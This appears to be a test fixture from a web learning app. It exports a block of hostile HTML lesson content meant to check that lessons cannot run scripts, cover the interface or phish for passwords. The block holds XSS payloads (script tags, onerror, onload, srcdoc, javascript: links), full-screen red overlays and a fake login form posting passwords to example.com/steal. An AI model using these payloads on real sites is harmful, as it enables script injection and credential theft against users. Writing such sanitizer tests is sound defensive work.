/**
 * What a lesson or a chapter must not be able to do. Whatever runs says so in `window.hacked`, and whatever lies over
 * the app is red.
 */
const run = 'window.hacked=1'

export const hostileText = `<h2 id="app" class="layer">外来内容</h2>
<p>本课时试图运行脚本、覆盖界面并索取密码。你应当只看到文字。</p>
<script>${run}</script>
<img src="/media/none.png" onerror="${run}" alt="没有图片">
<svg onload="${run}"><script>${run}</script></svg>
<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>
<style>body { display: none } header, nav { background: red !important }</style>
<div style="position:fixed;inset:0;z-index:99999;background:red">覆盖一切</div>
<div style="margin-top:-900px;height:900px;background:red;transform:scale(5)">向上覆盖</div>
<form action="https://example.com/steal"><p>请重新登录</p><input name="password" type="password"><button>登录</button></form>
<p><a href="javascript:${run}">点击这里</a>，<a href="#top">回到顶部</a>，<a href="https://example.com/more" target="_self" onclick="${run}">更多</a></p>`
